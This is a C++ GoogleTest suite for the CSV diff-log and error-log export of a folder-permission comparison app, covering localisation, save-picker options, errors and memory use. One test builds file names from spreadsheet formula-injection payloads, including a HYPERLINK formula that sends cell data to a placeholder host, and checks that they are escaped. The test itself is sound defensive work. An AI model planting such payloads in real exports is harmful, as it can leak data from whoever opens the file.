// The diff log and the error log, written through the view model with a fake save picker.

#include <gtest/gtest.h>

#include <regex>

#include "../core/CultureGuard.h"
#include "Engine/Comparison.h"
#include "OperationTestSupport.h"
#include "PeakMemory.h"
#include "SnapshotBuilder.h"

namespace zentorra::app::testing {
namespace {

using zentorra::test::CultureGuard;

constexpr std::string_view kBom = "\xEF\xBB\xBF";

class LogExports : public ::testing::Test {
 protected:
  void SetUp() override { EnsureApplication(); }

  // A compared pair with every kind of difference, a name with a double quote, a name that is not
  // UTF-8, and an unreadable item (a dangling link) in the destination.
  void ScanAndCompare() {
    MakeFolder(src_);
    MakeFile(src_ + "/a.txt");
    MakeFile(src_ + "/b.txt");
    MakeFolder(src_ + "/gone");
    MakeFile(src_ + "/gone/in.txt");
    MakeFile(src_ + "/q\"uote.txt");
    MakeFile(src_ + "/bad\xFF.txt");
    MakeFolder(dst_);
    MakeFile(dst_ + "/a.txt");
    MakeFile(dst_ + "/b.txt", {}, 0600);
    MakeFile(dst_ + "/extra.txt");
    ASSERT_EQ(::symlink((temp_ / "nowhere").c_str(), (dst_ + "/li\"nk").c_str()), 0);
    ScanSource(model_, src_);
    model_.SetDestFolderPath(dst_);
    WaitFor(model_.CompareAsync());
    ASSERT_EQ(model_.ScanErrorCount(), 1);
  }

  // Runs an export whose picker answers `picked` (nothing: the user cancels).
  void Export(bool diffLog, std::optional<StorageItem> picked) {
    topLevel_.SaveFileAnswers.push_back(std::move(picked));
    WaitFor(diffLog ? model_.ExportDiffLogCommand().ExecuteAsync() : model_.ExportErrorLogCommand().ExecuteAsync());
  }

  TempFolder temp_;
  const std::string src_ = temp_ / "src";
  const std::string dst_ = temp_ / "dst";
  FakeTopLevel topLevel_;
  MainWindowViewModel model_;
};

struct Language {
  const char* Culture;
  std::string DiffLog;   // with {S} and {D} for the two folders
  std::string ErrorLog;  // with {D} for the destination folder
  std::vector<std::string> DiffStatuses;
  std::vector<std::string> ErrorStatuses;
};

std::string Fill(std::string text, const std::string& source, const std::string& dest) {
  for (auto [key, value] : {std::pair{"{S}", &source}, std::pair{"{D}", &dest}})
    for (std::size_t at; (at = text.find(key)) != std::string::npos;) text.replace(at, 3, *value);
  return text;
}

TEST_F(LogExports, BothLogsAreWrittenByteForByteInEachLanguage) {
  const Language languages[] = {
      {"en-US",
       "\"ItemType\",\"Target\",\"RelativePath\",\"AbsolutePath\",\"Status\",\"DiffDetail\"\r\n"
       "\"Folder\",\"Source\",\"gone\",\"{S}/gone\",\"\u26A0\uFE0F\",\"Missing in Dest\"\r\n"
       "\"File\",\"Source\",\"gone\\in.txt\",\"{S}/gone/in.txt\",\"\u26A0\uFE0F\",\"Missing in Dest\"\r\n"
       "\"File\",\"Dest\",\"b.txt\",\"{D}/b.txt\",\"\u274C\",\"Rights Mismatch\"\r\n"
       "\"File\",\"Source\",\"bad\uFFFD.txt\",\"{S}/bad\uFFFD.txt\",\"\u26A0\uFE0F\",\"Missing in Dest\"\r\n"
       "\"File\",\"Source\",\"q\"\"uote.txt\",\"{S}/q\"\"uote.txt\",\"\u26A0\uFE0F\",\"Missing in Dest\"\r\n"
       "\"File\",\"Dest\",\"extra.txt\",\"{D}/extra.txt\",\"\u2795\",\"Extra in Dest\"\r\n"
       "\"File\",\"Dest\",\"li\"\"nk\",\"{D}/li\"\"nk\",\"\u2795\",\"Extra in Dest\"\r\n",
       "Type,Target Full Path,Skip Reason / Error Message\r\n"
       "\"File\",\"{D}/li\"\"nk\",\"ACL retrieval skipped: No such file or directory\"\r\n",
       {"Exporting diff log to CSV...", "Diff log saved: diff.csv"},
       {"Exporting error log to CSV...", "Error log saved: errors.csv"}},
      {"ja-JP",
       "\"種類\",\"対象\",\"相対パス\",\"絶対パス\",\"状態\",\"詳細\"\r\n"
       "\"フォルダ\",\"移行元\",\"gone\",\"{S}/gone\",\"\u26A0\uFE0F\",\"移行先に存在しない\"\r\n"
       "\"ファイル\",\"移行元\",\"gone\\in.txt\",\"{S}/gone/in.txt\",\"\u26A0\uFE0F\",\"移行先に存在しない\"\r\n"
       "\"ファイル\",\"移行先\",\"b.txt\",\"{D}/b.txt\",\"\u274C\",\"権限不一致\"\r\n"
       "\"ファイル\",\"移行元\",\"bad\uFFFD.txt\",\"{S}/bad\uFFFD.txt\",\"\u26A0\uFE0F\",\"移行先に存在しない\"\r\n"
       "\"ファイル\",\"移行元\",\"q\"\"uote.txt\",\"{S}/q\"\"uote.txt\",\"\u26A0\uFE0F\",\"移行先に存在しない\"\r\n"
       "\"ファイル\",\"移行先\",\"extra.txt\",\"{D}/extra.txt\",\"\u2795\",\"移行先にのみ追加されている\"\r\n"
       "\"ファイル\",\"移行先\",\"li\"\"nk\",\"{D}/li\"\"nk\",\"\u2795\",\"移行先にのみ追加されている\"\r\n",
       "種類,対象フルパス,スキップ原因・エラー内容\r\n"
       "\"ファイル\",\"{D}/li\"\"nk\",\"アクセス権取得スキップ: No such file or directory\"\r\n",
       {"比較結果をエクスポートしています...", "比較結果を diff.csv に保存しました。"},
       {"エラーログをCSVに出力中...", "エラーログを保存しました: errors.csv"}},
  };
  for (const Language& language : languages) {
    SCOPED_TRACE(language.Culture);
    CultureGuard culture(language.Culture);
    ScanAndCompare();
    model_.SetShowOnlyDiffFolders(true);  // a view filter, which the log ignores

    {
      ModelRecorder recorder(model_);
      Export(true, FakeTopLevel::Local(temp_ / "diff.csv"));
      EXPECT_EQ(recorder.Statuses, language.DiffStatuses);
      EXPECT_EQ(recorder.Changes, std::vector<std::string>(2, "StatusMessage"));  // nothing else
    }
    EXPECT_EQ(ReadWholeFile(temp_ / "diff.csv"), std::string(kBom) + Fill(language.DiffLog, src_, dst_));

    {
      ModelRecorder recorder(model_);
      Export(false, FakeTopLevel::Local(temp_ / "errors.csv"));
      EXPECT_EQ(recorder.Statuses, language.ErrorStatuses);
    }
    EXPECT_EQ(ReadWholeFile(temp_ / "errors.csv"), std::string(kBom) + Fill(language.ErrorLog, src_, dst_));

    ASSERT_EQ(topLevel_.SaveFileRequests.size(), 2u);
    const SaveFilePickerOptions& diff = topLevel_.SaveFileRequests[0];
    const SaveFilePickerOptions& errors = topLevel_.SaveFileRequests[1];
    EXPECT_EQ(errors.Title, "エラーログの保存");
    EXPECT_TRUE(std::regex_match(diff.SuggestedFileName, std::regex(R"(AclDiffLog_\d{6}_\d{6})")));
    EXPECT_TRUE(std::regex_match(errors.SuggestedFileName, std::regex(R"(AclSkipLog_Dest\(dst\)_\d{6}_\d{6})")))
        << errors.SuggestedFileName;
    for (const SaveFilePickerOptions& options : {diff, errors}) {
      EXPECT_EQ(options.DefaultExtension, "csv");
      ASSERT_EQ(options.FileTypeChoices.size(), 2u);
      EXPECT_EQ(options.FileTypeChoices[0].Name, "CSV File");
      EXPECT_EQ(options.FileTypeChoices[0].Patterns, std::vector<std::string>{"*.csv"});
      EXPECT_EQ(options.FileTypeChoices[1].Name, "All Files");
      EXPECT_EQ(options.FileTypeChoices[1].Patterns, std::vector<std::string>{"*.*"});
    }
    topLevel_.SaveFileRequests.clear();
    std::filesystem::remove_all(src_);
    std::filesystem::remove_all(dst_);
  }
}

// Names come from whoever may create files on the share, and the log is opened by someone else in
// a spreadsheet: a path cell that begins like a formula is written as text.
TEST_F(LogExports, PathsThatBeginLikeAFormulaAreWrittenAsText) {
  CultureGuard culture("en-US");
  const std::string formula = R"(=HYPERLINK("x.invalid?"&A1,"click"))";
  MakeFolder(src_);
  MakeFolder(src_ + "/-dir");
  MakeFile(src_ + "/-dir/in.txt");
  for (const std::string& name : {formula, std::string("+1"), std::string("@SUM(A1)"), std::string("\tt"),
                                  std::string("\rr"), std::string("a=1")})
    MakeFile(src_ + "/" + name);
  MakeFolder(dst_);
  ScanSource(model_, src_);
  model_.SetDestFolderPath(dst_);
  WaitFor(model_.CompareAsync());
  Export(true, FakeTopLevel::Local(temp_ / "diff.csv"));
  const std::string log = ReadWholeFile(temp_ / "diff.csv");

  const std::string quotedFormula = R"(=HYPERLINK(""x.invalid?""&A1,""click""))";
  const std::string lines[] = {
      "\"Folder\",\"Source\",\"'-dir\",\"{S}/-dir\",",
      "\"File\",\"Source\",\"'-dir\\in.txt\",\"{S}/-dir/in.txt\",",
      "\"File\",\"Source\",\"'" + quotedFormula + "\",\"{S}/" + quotedFormula + "\",",
      "\"File\",\"Source\",\"'+1\",\"{S}/+1\",",
      "\"File\",\"Source\",\"'@SUM(A1)\",\"{S}/@SUM(A1)\",",
      "\"File\",\"Source\",\"'\tt\",\"{S}/\tt\",",
      "\"File\",\"Source\",\"'\rr\",\"{S}/\rr\",",
      "\"File\",\"Source\",\"a=1\",\"{S}/a=1\",",
  };
  for (const std::string& line : lines) {
    const std::string expected = "\r\n" + Fill(line, src_, dst_) + "\"\u26A0\uFE0F\",\"Missing in Dest\"\r\n";
    EXPECT_NE(log.find(expected), std::string::npos) << expected << "\nin\n" << log;
  }
}

TEST_F(LogExports, TheCsvExtensionIsAddedUnlessPresent) {
  CultureGuard culture("en-US");
  MakeWideTree(src_, 1, 1);
  ScanSource(model_, src_);
  MakeFile(temp_ / "old.csv", "former content");
  const struct {
    std::string Picked;
    std::string Written;
  } cases[] = {
      {"log", "log.csv"},         {"log.CSV", "log.CSV"}, {"log.txt", "log.txt.csv"},
      {"log.", "log..csv"},       {"old", "old.csv"},     {"x.c\u017Fv", "x.c\u017Fv"},  // long s is S in upper case
  };
  const std::string header = std::string(kBom) +
                             "\"ItemType\",\"Target\",\"RelativePath\",\"AbsolutePath\",\"Status\",\"DiffDetail\"\r\n";
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Picked);
    Export(true, FakeTopLevel::Local(temp_ / c.Picked));
    EXPECT_EQ(model_.StatusMessage(), "Diff log saved: " + c.Written);
    EXPECT_EQ(ReadWholeFile(temp_ / c.Written), header);  // never compared: the header alone
  }
  EXPECT_FALSE(std::filesystem::exists(temp_ / "log"));

  // A link to a device: the device is refused, and never replaced by a plain file.
  ASSERT_EQ(::symlink("/dev/null", (temp_ / "null.csv").c_str()), 0);
  Export(true, FakeTopLevel::Local(temp_ / "null.csv"));
  EXPECT_EQ(model_.StatusMessage(),
            "Log save error: Cannot save to '" + (temp_ / "null.csv") + "': Not a regular file.");
  EXPECT_TRUE(std::filesystem::is_character_file("/dev/null"));
  EXPECT_TRUE(std::filesystem::is_symlink(temp_ / "null.csv"));
}

TEST_F(LogExports, NothingHappensWithoutDataAWindowOrAPick) {
  CultureGuard culture("en-US");
  ModelRecorder recorder(model_);
  Export(true, FakeTopLevel::Local(temp_ / "a.csv"));  // no snapshot
  Export(false, FakeTopLevel::Local(temp_ / "b.csv"));  // no error record
  EXPECT_TRUE(topLevel_.SaveFileRequests.empty());

  MakeFolder(src_);
  ::symlink((temp_ / "nowhere").c_str(), (src_ + "/dangling").c_str());
  ScanSource(model_, src_);
  recorder.Changes.clear();
  topLevel_.SaveFileAnswers.clear();
  Export(true, std::nullopt);  // the user cancels
  Export(false, std::nullopt);
  EXPECT_EQ(topLevel_.SaveFileRequests.size(), 2u);
  EXPECT_TRUE(std::regex_match(topLevel_.SaveFileRequests[1].SuggestedFileName,
                               std::regex(R"(AclSkipLog_Source\(src\)_\d{6}_\d{6})")));
  SetMainTopLevel(nullptr);  // no main window
  Export(true, FakeTopLevel::Local(temp_ / "c.csv"));
  SetMainTopLevel(&topLevel_);
  EXPECT_TRUE(recorder.Changes.empty());
  EXPECT_EQ(FolderEntries(temp_.Path()), std::vector<std::string>{"src"});
}

TEST_F(LogExports, AFailedExportShowsTheReasonAndLeavesAnExistingFile) {
  CultureGuard culture("en-US");
  MakeWideTree(src_, 1, 1);
  ScanSource(model_, src_);

  Export(true, FakeTopLevel::Local(temp_ / "no-such-folder/log.csv"));
  EXPECT_EQ(model_.StatusMessage(),
            "Log save error: Cannot save to '" + (temp_ / "no-such-folder/log.csv") + "': No such file or directory.");

  const std::string former(4096, 'x');
  MakeFile(temp_ / "log.csv", former);
  MakeFolder(temp_ / "folder.csv");
  const auto entries = FolderEntries(temp_.Path());
  Export(true, FakeTopLevel::Local(temp_ / "folder.csv"));
  EXPECT_EQ(model_.StatusMessage().rfind("Log save error: ", 0), 0u) << model_.StatusMessage();
  {  // the disk fills up while the log is written
    FileSizeLimit limit(16);
    Export(true, FakeTopLevel::Local(temp_ / "log.csv"));
  }
  EXPECT_EQ(model_.StatusMessage(), "Log save error: Cannot write to '" + (temp_ / "log.csv") + "': File too large.");
  EXPECT_EQ(ReadWholeFile(temp_ / "log.csv"), former);
  EXPECT_EQ(FolderEntries(temp_.Path()), entries);  // no temporary file left behind
}

// The error log holds the records shown when it was asked for, under the name that says whose
// they are, even when a comparison ends (and shows its own records) while the file is picked.
TEST_F(LogExports, TheErrorLogWritesTheRecordsShownWhenItWasAskedFor) {
  CultureGuard culture("en-US");
  MakeWideTree(src_, 1, 1);
  for (const char* name : {"/l1", "/l2"}) ASSERT_EQ(::symlink((temp_ / "nowhere").c_str(), (src_ + name).c_str()), 0);
  MakeWideTree(dst_, 1, 1);
  ScanSource(model_, src_);
  ASSERT_EQ(model_.ScanErrorCount(), 2);
  model_.SetDestFolderPath(dst_);
  topLevel_.WhileSavePickerOpen = [this]() -> QCoro::Task<> { co_await model_.CompareAsync(); };

  Export(false, FakeTopLevel::Local(temp_ / "errors.csv"));
  EXPECT_EQ(model_.ScanErrorCount(), 0);  // the comparison found nothing unreadable
  EXPECT_TRUE(std::regex_match(topLevel_.SaveFileRequests.at(0).SuggestedFileName,
                               std::regex(R"(AclSkipLog_Source\(src\)_\d{6}_\d{6})")));
  const std::string log = ReadWholeFile(temp_ / "errors.csv");
  EXPECT_NE(log.find(src_ + "/l1"), std::string::npos) << log;
  EXPECT_NE(log.find(src_ + "/l2"), std::string::npos) << log;
  EXPECT_EQ(model_.StatusMessage(), "Error log saved: errors.csv");
}

// A snapshot may hold a path of any length (a loaded one of a gigabyte): the log holds every byte of
// it, and the export copies none of it whole. The rows it once gathered held each path twice, and
// its writer took each record whole, so a 2 GB log took 4 GB more at its peak.
TEST_F(LogExports, AHugePathIsWrittenWholeWithoutBeingCopied) {
  CultureGuard culture("en-US");
  constexpr std::size_t kHalf = std::size_t{32} << 20;
  const std::string half(kHalf, 'n');
  AclNodePtr source = MakeRoot("src");
  AclNode& folder = AddChild(*source, "d", true);
  AclNode& file = AddChild(folder, half + "\"" + half, false);  // a double quote, doubled in the log
  MarkAclNodeAsMissing(file);
  model_.SetSourceFolderPath(src_);
  model_.SetRootData(source);

  const std::optional<std::size_t> growth =
      PeakGrowthDuring([&] { Export(true, FakeTopLevel::Local(temp_ / "diff.csv")); });
  ASSERT_EQ(model_.StatusMessage(), "Diff log saved: diff.csv");
  if (growth) {
    EXPECT_LT(*growth, kHalf) << "the peak grew by " << *growth << " bytes";
  }

  const std::string log = ReadWholeFile(temp_ / "diff.csv");
  const std::string_view parts[] = {
      kBom, "\"ItemType\",\"Target\",\"RelativePath\",\"AbsolutePath\",\"Status\",\"DiffDetail\"\r\n",
      "\"File\",\"Source\",\"d\\", half, "\"\"", half, "\",\"", src_, "/d/", half, "\"\"", half,
      "\",\"\u26A0\uFE0F\",\"Missing in Dest\"\r\n"};
  std::string_view rest = log;
  for (const std::string_view part : parts) {
    ASSERT_TRUE(rest.starts_with(part)) << "the log differs " << log.size() - rest.size() << " bytes in";
    rest.remove_prefix(part.size());
  }
  EXPECT_TRUE(rest.empty()) << rest.size() << " bytes too many";
  if (!growth) GTEST_SKIP() << "the kernel does not let the peak memory be measured";
}

}  // namespace
}  // namespace zentorra::app::testing
